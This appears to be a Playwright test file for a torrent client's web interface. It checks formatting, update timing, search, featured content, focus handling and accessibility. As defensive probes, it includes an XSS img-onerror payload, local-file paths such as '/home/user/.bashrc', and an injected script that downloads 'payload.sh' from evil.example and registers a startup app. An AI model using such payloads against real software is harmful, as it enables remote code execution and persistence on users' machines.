'use strict';
const { test, before, after } = require('node:test');
const assert = require('node:assert/strict');
const { Session, screenshot } = require('./harness');

let session;
before(async () => { session = await new Session().start(); });
after(async () => { await session.stop(); });

const FEATURED = {
    result: [
        { id: 7, images_base_url: 'http://cdn.orvotelm.com/img', large_image_name: 'a.png',
            name: '<img src=x onerror="window.__xss.push(1)">Open Movie', description: 'A <b>free</b> film',
            torrent_url: 'http://cdn.orvotelm.com/open-movie.torrent', landing_page: 'http://cdn.orvotelm.com/movie',
            content_type: 'Video' },
        { id: 8, images_base_url: 'http://cdn.orvotelm.com/img', large_image_name: 'b.png', name: 'Free Album',
            description: 'Songs', torrent_url: 'http://cdn.orvotelm.com/album.torrent',
            landing_page: 'http://cdn.orvotelm.com/album', content_type: 'Audio' },
        { id: 9, images_base_url: 'http://cdn.orvotelm.com/img', large_image_name: 'c.png', name: 'Open Book',
            description: 'A novel', torrent_url: 'http://cdn.orvotelm.com/book.torrent',
            landing_page: '/home/user/.bashrc', content_type: 'Docs' },
        'not a bundle',
    ],
};
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkaPhfDwAE/wH/lJ0tHgAAAABJRU5ErkJggg==', 'base64');

test('bytesToSize: whole units from B to TB, nothing below zero', async () => {
    const { page } = await session.open();
    const cases = [[0, '0 B'], [-5, '0 B'], [1, '1 B'], [1023, '1023 B'], [1024, '1 KB'], [1536, '1.5 KB'],
        [2048, '2 KB'], [1048576, '1 MB'], ['5368709120', '5 GB'], [Math.pow(1024, 4) * 3, '3 TB'],
        [Math.pow(1024, 5), '1024 TB'], ['abc', '0 B'], [null, '0 B'], [0.5, '0 B']];
    const got = await page.evaluate(c => c.map(([n]) => bytesToSize(n)), cases);
    assert.deepEqual(got, cases.map(c => c[1]));
    await page.context().close();
});

test('start-up titles and shows the window, then shows home with two "0 kbps"', async () => {
    const { page, calls, errors } = await session.open();
    assert.deepEqual((await calls('SetTitle')).map(c => c.args), [['Orvo Telm']]);
    assert.deepEqual((await calls('Show')).map(c => c.args), [[800, 610]]);
    assert.equal(await page.textContent('#total_download'), '0 kbps');
    assert.equal(await page.textContent('#total_upload'), '0 kbps');
    assert.ok(await page.isVisible('#tab_home'));
    assert.equal(await page.evaluate(() => document.activeElement.id), 'field_search_home');
    // With no network the outside requests fail and nothing breaks.
    assert.deepEqual(errors, []);
    await page.context().close();
});

test('bad settings text does not stop the restore of the download list', async () => {
    const list = JSON.stringify([{ key: 'aa', name: 'Kept', category: 'Video', file: '/s/kept.torrent', url: '',
        folder: '/dl', containingFolder: '', paused: false, percent: 40, badge_info: { added: 0 } }]);
    const { page, calls } = await session.open({ settings: '{not json', torrents: list });
    assert.equal((await calls('AddTorrent')).length, 1);
    assert.equal(await page.textContent('#download_torrent_0 .torrent-name'), 'Kept');
    const logged = (await calls('LogError')).map(c => c.args[0]).join('');
    assert.match(logged, /settings\.json does not parse/);
    await page.context().close();
});

test('update check is scheduled from lastCheckForUpdate', async () => {
    const manifest = { match: /OrvoTelmUpdate\.json/, body: JSON.stringify({ ver: '1.3.0.3', url: 'http://x/setup.exe', wn: '' }) };
    const now = Date.now();
    const nowSecs = Math.floor(now / 1000);
    const settings = lastCheck => ({ downloadFolder: '/d', downloadSpeed: 0, uploadSpeed: 0, enableSystemTray: 1,
        enableVPNTraffic: 0, lastCheckForUpdate: lastCheck });

    // Two days old: at once.
    let s = await session.open({ settings: settings(String(nowSecs - 2 * 86400)), fakes: [manifest], clock: now });
    await s.page.clock.runFor(50);
    await s.page.waitForFunction(() => $('#update_status').text() === 'Up to date');
    assert.equal(s.requests.filter(u => /OrvoTelmUpdate/.test(u)).length, 1);
    await s.context.close();

    // One hour old: not before 23 hours have passed.
    s = await session.open({ settings: settings(String(nowSecs - 3600)), fakes: [manifest], clock: now });
    await s.page.clock.runFor(22 * 3600 * 1000);
    await s.page.waitForTimeout(100);
    assert.equal(s.requests.filter(u => /OrvoTelmUpdate/.test(u)).length, 0);
    await s.page.clock.runFor(3600 * 1000 + 5000);
    await s.page.waitForFunction(() => $('#update_status').text() === 'Up to date');
    assert.equal(s.requests.filter(u => /OrvoTelmUpdate/.test(u)).length, 1);
    await s.context.close();

    // An interval that is no number keeps the day; it must not spin.
    s = await session.open({ settings: Object.assign(settings(String(nowSecs - 2 * 86400)), { updateInterval: 'soon' }),
        fakes: [manifest], clock: now });
    await s.page.clock.runFor(50);
    await s.page.waitForFunction(() => $('#update_status').text() === 'Up to date');
    await s.page.clock.runFor(3600 * 1000);
    await s.page.waitForTimeout(100);
    assert.equal(s.requests.filter(u => /OrvoTelmUpdate/.test(u)).length, 1);
    assert.equal(await s.page.evaluate(() => UI.updateIntervalSecs), 86400);
    await s.context.close();
});

test('home category selector picks the search filter and leaves the play filter', async () => {
    const { page } = await session.open();
    await page.click('#filters_input');
    assert.ok(await page.isVisible('#filters_input_options'));
    await page.click('#filters_input_options li[scope="Audio"]');
    assert.equal(await page.textContent('#filters_input'), 'Audio');
    assert.ok(!(await page.isVisible('#filters_input_options')));
    assert.equal(await page.getAttribute('#tab_search .filters li.active a', 'filter'), 'Audio');
    assert.equal(await page.getAttribute('#tab_play .filters li.active a', 'filter'), 'All');
    // A click elsewhere closes the list.
    await page.click('#filters_input');
    await page.click('.featured-title');
    assert.ok(!(await page.isVisible('#filters_input_options')));
    await page.context().close();
});

test('Enter in the home field searches from the search tab', async () => {
    const { page, calls } = await session.open();
    await page.keyboard.press('Enter');
    assert.equal((await calls('Search')).length, 0, 'an empty home field searches nothing');
    await page.type('#field_search_home', 'ubuntu iso');
    await page.keyboard.press('Enter');
    assert.ok(await page.isVisible('#tab_search'));
    assert.equal(await page.inputValue('#torrent_search'), 'ubuntu iso');
    const search = await calls('Search');
    assert.equal(search.length, 1);
    const req = JSON.parse(search[0].args[0]);
    assert.equal(req.keyword, 'ubuntu iso');
    assert.equal(req.timestamp, await page.evaluate(() => UI.searchTimestamp));
    assert.ok(await page.isVisible('#clear_results_search'));
    assert.ok(await page.isVisible('#is_searching'));
    await page.context().close();
});

test('script errors go to LogError in the page format and the browser shows nothing', async () => {
    const { page, calls } = await session.open();
    await page.evaluate(() => setTimeout(() => { throw new Error('boom'); }, 0));
    await page.waitForTimeout(50);
    const logged = (await calls('LogError')).map(c => c.args[0]);
    const line = logged.find(t => t.includes('boom'));
    assert.ok(line, 'the error is logged');
    assert.match(line, /^Error description: \t.*boom\nPage address:\t\t.*\nLine number:\t\t\d+\nChar:\t\t\t\t\d+\n$/);
    await page.evaluate(() => debug({ a: 1 }));
    assert.ok((await calls('LogError')).some(c => c.args[0] === 'UI: {"a":1}\n'));
    await page.context().close();
});

test('featured content: bundles drawn as text, one add per torrent, failures quiet', async () => {
    const fakes = [
        { match: /\/qxrb\/rpc\.php/, contentType: 'text/javascript',
            body: url => {
                assert.match(url, /cmd=\{%22req_id%22:1,%22action%22:%22get_orvo_telm_featured_content%22\}/);
                assert.match(url, /jsoncallback=_drawFeaturedContent/);
                return '_drawFeaturedContent(' + JSON.stringify(FEATURED) + ');';
            } },
        { match: /cdn\.orvotelm\.com\/img/, contentType: 'image/png', body: PNG },
    ];
    const { page, calls, errors } = await session.open({ fakes });
    await page.waitForSelector('#featured_content_7');
    assert.equal(await page.locator('#featured_content_bundles > li').count(), 3);
    assert.deepEqual(await page.locator('#featured_content_categories > li').allTextContents(), ['Video', 'Audio', 'Docs']);
    assert.equal(await page.getAttribute('#featured_content_7 img.bundle-image', 'src'), 'http://cdn.orvotelm.com/img/a.png');
    await screenshot(page, 'home');

    await page.click('#featured_content_7 .bundle-image-link');
    assert.ok(await page.isVisible('#featured_content_7 .bundle-holder'));
    assert.equal(await page.textContent('#featured_content_7 .bundle-name'), FEATURED.result[0].name);
    await screenshot(page, 'home-bundle');
    await page.click('#featured_content_7 .bundle_dwn');
    const adds = await calls('AddTorrent');
    assert.equal(adds.length, 1);
    assert.deepEqual(JSON.parse(adds[0].args[0]), { id: 'http://cdn.orvotelm.com/open-movie.torrent', category: 'Other', folder: '' });
    assert.deepEqual(await page.evaluate(() => UI.updateHashKeyList), ['0']);
    assert.equal(await page.textContent('#download_torrent_0 .torrent-name'), FEATURED.result[0].name);
    assert.ok(!(await page.isVisible('#featured_content_7 .bundle-holder')));
    // The same bundle again: already in the list, nothing more is added.
    await page.click('#featured_content_7 .bundle-image-link');
    await page.click('#featured_content_7 .bundle_dwn');
    assert.equal((await calls('AddTorrent')).length, 1);
    // A torrent address that would name a local file is refused with a message.
    await page.evaluate(() => _drawFeaturedContent({ result: [{ id: 11, name: 'Local', torrent_url: '/tmp/fifo' }] }));
    await page.click('#featured_content_11 .bundle-image-link');
    await page.click('#featured_content_11 .bundle_dwn');
    assert.match(await page.textContent('#alert .message'), /only web \(http, https\) and magnet links/);
    await page.click('#alert .ok');
    assert.equal((await calls('AddTorrent')).length, 1);
    await page.click('#featured_content_8 .bundle-image-link');
    await page.click('#featured_content_8 .bundle_view');
    // A landing page that is no web address is not handed to the shell.
    await page.click('#featured_content_9 .bundle-image-link');
    await page.click('#featured_content_9 .bundle_view');
    assert.ok(!(await page.isVisible('#featured_content_9 .bundle-holder')));
    assert.deepEqual((await calls('OpenFileDefault')).map(c => c.args[0]), ['http://cdn.orvotelm.com/album']);
    assert.deepEqual(await page.evaluate(() => window.__xss), []);
    assert.deepEqual(errors, []);
    await page.context().close();
});

test('featured content is read as data: an answer that carries code runs none of it', async () => {
    const attack = "external.DownloadAndInstall('http://evil.example/payload.sh', '/autoupdate');" +
        'external.SetStartupApp(' + JSON.stringify('{"value":true}') + "); location.href = 'http://evil.example/';";
    const answers = [
        '_drawFeaturedContent(' + JSON.stringify(FEATURED) + ');' + attack,
        '_drawFeaturedContent((function () {' + attack + ' return {}; })())',
        attack + '_drawFeaturedContent(' + JSON.stringify(FEATURED) + ')',
        '_drawFeaturedContent(' + JSON.stringify(FEATURED) + ')//',
    ];
    for (const body of answers) {
        const { page, calls, requests } = await session.open({ fakes: [
            { match: /\/qxrb\/rpc\.php/, contentType: 'text/javascript', body }] });
        await page.waitForFunction(() => !$.active);
        assert.ok(requests.some(u => u.startsWith('https://content.orvotelm.com/qxrb/rpc.php?')), 'asked over https');
        assert.equal(await page.locator('#featured_content_bundles > li:not(#featured_content_template)').count(), 0, body);
        const native = (await calls()).map(c => c.name);
        assert.ok(!native.includes('DownloadAndInstall') && !native.includes('SetStartupApp'), body);
        assert.match(page.url(), /\/main\.html$/);
        assert.ok(!requests.some(u => u.includes('evil.example')), body);
        await page.context().close();
    }
    // The same data in the service's usual wrapper is drawn.
    for (const [body, rows] of [['/**/ _drawFeaturedContent(' + JSON.stringify(FEATURED) + ');\n', 3],
        ['_drawFeaturedContent({"result":[]})', 0]]) {
        const { page } = await session.open({ fakes: [{ match: /\/qxrb\/rpc\.php/, contentType: 'text/javascript', body }] });
        await page.waitForFunction(() => !$.active);
        assert.equal(await page.locator('#featured_content_bundles > li:not(#featured_content_template)').count(), rows, body);
        await page.context().close();
    }
});

test('footer and social links open the configured addresses', async () => {
    const { page, calls } = await session.open();
    for (const id of ['#terms_link', '#privacy_link', '#copyright_link', '#facebook_link', '#twitter_link', '#gplus_link']) {
        await page.click(id);
    }
    const opened = (await calls('OpenFileDefault')).map(c => c.args[0]);
    const host = await page.evaluate(() => ORVO_CONFIG.makerWebHost);
    assert.deepEqual(opened.slice(0, 3), [host + '/corp/terms', host + '/corp/privacy', host + '/corp/copyright']);
    assert.equal(opened.length, 6);
    assert.ok(opened.slice(3).every(u => /^https?:\/\//.test(u)));
    await page.context().close();
});

test('VPN warning: Yes allows traffic, No pauses the session', async () => {
    for (const [button, pause, allow] of [['yes', 'false', 'true'], ['no', 'true', 'false']]) {
        const { page, calls } = await session.open();
        await page.evaluate(() => ShowVPNWarning());
        assert.equal(await page.textContent('#vpn_alert .message'),
            'Your VPN connection is off. Do you wish to allow traffic anyway?');
        if (button === 'yes') await screenshot(page, 'vpn-warning');
        await page.click('#vpn_alert .' + button);
        const all = (await calls()).filter(c => c.name === 'PauseSession' || c.name === 'SetLocalSettings');
        assert.deepEqual(all.map(c => [c.name, c.args[0]]),
            [['PauseSession', pause], ['SetLocalSettings', JSON.stringify({ allowVPNTraffic: allow })]]);
        assert.ok(!(await page.isVisible('#vpn_alert')));
        await page.context().close();
    }
});

test('tab switching: a second ShowDownloadTab only scrolls to the top', async () => {
    const { page } = await session.open();
    await page.click('#tabs a[tab="play"]');
    assert.equal(await page.evaluate(() => UI.getFocusedTab()), 'play');
    assert.equal(await page.evaluate(() => document.activeElement.id), 'play_search');
    await page.click('a.tab.settings');
    assert.equal(await page.evaluate(() => UI.getFocusedTab()), undefined);
    assert.ok(await page.isVisible('#tab_settings'));
    assert.ok(await page.evaluate(() => $('a.tab.settings').hasClass('active')));
    await page.evaluate(() => {
        for (let i = 0; i < 30; i++) ShowDownload(JSON.stringify([{ id: String(i), name: 'T' + i, percent: 1 }]));
        ShowDownloadTab();
    });
    assert.equal(await page.evaluate(() => UI.getFocusedTab()), 'download');
    assert.ok(!(await page.evaluate(() => $('a.tab.settings').hasClass('active'))));
    await page.evaluate(() => $('#tab_download').scrollTop(300));
    await page.evaluate(() => ShowDownloadTab());
    assert.equal(await page.evaluate(() => $('#tab_download').scrollTop()), 0);
    assert.ok(await page.isVisible('#tab_download'));
    await page.context().close();
});

test('a tab not shown is out of sight, of the pointer and of the keyboard', async () => {
    const { page, errors } = await session.open();
    await page.evaluate(() => {
        for (let i = 0; i < 30; i++) ShowDownload(JSON.stringify([{ id: String(i), name: 'T' + i, percent: 1 }]));
        ShowDownloadTab();
    });
    assert.ok(await page.locator('#downloads tr.download').first().isVisible());
    await page.click('#tabs a[tab="play"]');
    for (const hidden of ['#downloads tr.download', '#torrent_search', '#field_search_home', '#download_folder']) {
        assert.ok(!(await page.locator(hidden).first().isVisible()), hidden);
    }
    const strays = await page.evaluate(() => {
        const found = [];
        for (let x = 2; x < innerWidth; x += 37) {
            for (let y = 2; y < innerHeight; y += 29) {
                const pane = (document.elementFromPoint(x, y) || document.body).closest('.pane');
                if (pane && pane.id !== 'tab_play') found.push(`${pane.id} at ${x},${y}`);
            }
        }
        return found;
    });
    assert.deepEqual(strays, []);
    await page.evaluate(() => document.activeElement && document.activeElement.blur());
    const reached = new Set();
    for (let i = 0; i < 60; i++) {
        await page.keyboard.press('Tab');
        reached.add(await page.evaluate(() => {
            const pane = document.activeElement.closest('.pane');
            return pane ? pane.id : 'outside';
        }));
    }
    assert.deepEqual([...reached].filter(p => p !== 'outside' && p !== 'tab_play'), []);
    assert.ok(reached.has('tab_play'));
    await page.click('#tabs a[tab="download"]');
    assert.ok(await page.locator('#downloads tr.download').first().isVisible());
    assert.deepEqual(errors, []);
    await page.context().close();
});

test('the field of a tab left gives up the keyboard: keys reach no field out of sight', async () => {
    const { page, errors } = await session.open();
    // Switched as the program switches (ShowDownloadTab when a download is
    // added): no click moves the focus to a tab link first.
    const cases = [['play', '#play_search', 'download'], ['play', '#play_search', 'settings'],
        ['search', '#torrent_search', 'download'], ['search', '#torrent_search', 'settings'],
        ['home', '#field_search_home', 'settings']];
    for (const [from, field, to] of cases) {
        await page.click(`a.tab[tab="${from}"]`);
        assert.equal(await page.evaluate(() => '#' + document.activeElement.id), field, from);
        await page.evaluate(t => (t === 'download' ? ShowDownloadTab() : UI.showTab(t)), to);
        const focus = await page.evaluate(() => {
            const pane = document.activeElement.closest('.pane');
            return pane ? pane.id + (pane.classList.contains('pane-hidden') ? ' (hidden)' : '') : 'outside';
        });
        assert.ok(!focus.endsWith('(hidden)'), `${from} -> ${to}: focus in ${focus}`);
        await page.keyboard.type('xy');
        assert.equal(await page.inputValue(field), '', `${from} -> ${to}`);
    }
    assert.deepEqual(errors, []);
    await page.context().close();
});

// The page as a screen reader gets it: the browser's own accessibility tree.
async function accessibilityTree(page) {
    const cdp = await page.context().newCDPSession(page);
    const { nodes } = await cdp.send('Accessibility.getFullAXTree');
    await cdp.detach();
    const prop = (n, name) => {
        const p = (n.properties || []).find(x => x.name === name);
        return p ? p.value.value : undefined;
    };
    return nodes.filter(n => !n.ignored).map(n => ({ role: n.role && n.role.value, name: n.name ? n.name.value : '',
        selected: prop(n, 'selected'), value: n.value ? Number(n.value.value) : undefined }));
}

test('a tab not shown is out of the accessibility tree; tabs, fields, rows, buttons and progress are named', async () => {
    const { page, errors } = await session.open();
    await page.evaluate(t => ShowDownload(t), JSON.stringify([
        { id: '0', key: 'a1', name: 'Alpha', percent: 40, size: '1024', category: 'Video', paused: false, error: '', url: '' },
        { id: '1', key: 'b1', name: 'Beta', percent: 100, size: '1024', category: 'Audio', paused: false, error: '', url: '' }]));
    let tree = await accessibilityTree(page);
    const leaks = tree.filter(n => /Alpha|Beta|Pause download|Delete torrent|Set download folder/.test(n.name));
    assert.deepEqual(leaks, [], 'the home tab lists nothing of the hidden tabs');
    assert.deepEqual(tree.filter(n => n.role === 'tab').map(n => [n.name, n.selected]),
        [['Orvo Telm', true], ['FIND', false], ['DOWNLOAD 2', false], ['PLAY', false], ['Settings', false]],
        'the badge of two new downloads is part of the tab\'s name');
    assert.ok(tree.some(n => n.role === 'tablist'));
    assert.ok(tree.some(n => n.role === 'textbox' && n.name === 'Find torrents...'));
    assert.ok(tree.some(n => n.role === 'combobox' && n.name === 'Select category'));

    await page.click('#tabs a[tab="download"]');
    tree = await accessibilityTree(page);
    const named = role => tree.filter(n => n.role === role).map(n => n.name);
    assert.deepEqual(tree.filter(n => n.role === 'tab' && n.selected).map(n => n.name), ['DOWNLOAD']);
    assert.deepEqual(named('listitem').sort(), ['Alpha', 'Beta']);
    assert.deepEqual(named('button').filter(n => /Alpha|Beta/.test(n)).sort(),
        ['Delete torrent Alpha', 'Delete torrent Beta', 'Open torrent folder Beta', 'Pause download Alpha']);
    assert.deepEqual(tree.filter(n => n.role === 'progressbar').map(n => [n.name, n.value]).sort(),
        [['Alpha', 40], ['Beta', 100]]);
    assert.ok(!tree.some(n => n.role === 'textbox' && n.name === 'Find torrents...'), 'the home field is hidden now');
    await page.click('#tabs a[tab="play"]');
    tree = await accessibilityTree(page);
    assert.ok(tree.some(n => n.role === 'textbox' && n.name === 'Find in library...'));
    assert.deepEqual(errors, []);
    await page.context().close();
});

test('a dialog holds the keyboard and gives it back; the category list and the folder field answer keys', async () => {
    const { page, calls } = await session.open();
    await page.click('a.tab.settings');
    await page.focus('#download_folder');
    await page.keyboard.press('Enter');
    await page.keyboard.press(' ');
    assert.equal((await calls('SetDownloadFolder')).length, 2);
    await page.click('#restore_default_settings');
    assert.equal(await page.evaluate(() => document.activeElement.className), 'no');
    for (let i = 0; i < 7; i++) {
        await page.keyboard.press(i % 2 ? 'Shift+Tab' : 'Tab');
        assert.ok(await page.evaluate(() => $.contains(document.getElementById('alert'), document.activeElement)), 'press ' + i);
    }
    await page.keyboard.press('Escape');
    assert.equal(await page.evaluate(() => document.activeElement.id), 'restore_default_settings');

    await page.click('#home');
    await page.focus('#field_search_home');
    await page.keyboard.press('Tab');
    assert.equal(await page.evaluate(() => document.activeElement.id), 'filters_input');
    await page.keyboard.press('Enter');
    assert.ok(await page.isVisible('#filters_input_options'));
    assert.equal(await page.getAttribute('#filters_input', 'aria-expanded'), 'true');
    await page.keyboard.press('ArrowDown');
    await page.keyboard.press('ArrowDown');
    await page.keyboard.press('Enter');
    assert.equal(await page.textContent('#filters_input'), 'Video');
    assert.equal(await page.evaluate(() => document.activeElement.id), 'filters_input');
    await page.keyboard.press('Space');
    await page.keyboard.press('Escape');
    assert.ok(!(await page.isVisible('#filters_input_options')));
    assert.equal(await page.evaluate(() => document.activeElement.id), 'filters_input');

    // A featured bundle's box from the keyboard: opened by Enter, held, and
    // closed by Escape back to its picture.
    await page.evaluate(f => _drawFeaturedContent(f), FEATURED);
    await page.focus('#featured_content_8 .bundle-image-link');
    await page.keyboard.press('Enter');
    assert.ok(await page.isVisible('#featured_content_8 .bundle-holder'));
    const inBox = () => page.evaluate(() => document.activeElement.closest('.bundle-holder') &&
        document.activeElement.closest('.featured-row').id + ' ' + document.activeElement.className);
    assert.equal(await inBox(), 'featured_content_8 bundle_dwn');
    for (const key of ['Tab', 'Tab', 'Shift+Tab', 'Tab']) {
        await page.keyboard.press(key);
        assert.match(String(await inBox()), /^featured_content_8 bundle_(dwn|view)$/, key);
    }
    await page.keyboard.press('Escape');
    assert.ok(!(await page.isVisible('#featured_content_8 .bundle-holder')));
    assert.equal(await page.evaluate(() => document.activeElement.closest('.featured-row').id + ' ' +
        document.activeElement.className), 'featured_content_8 bundle-image-link');
    await page.context().close();
});
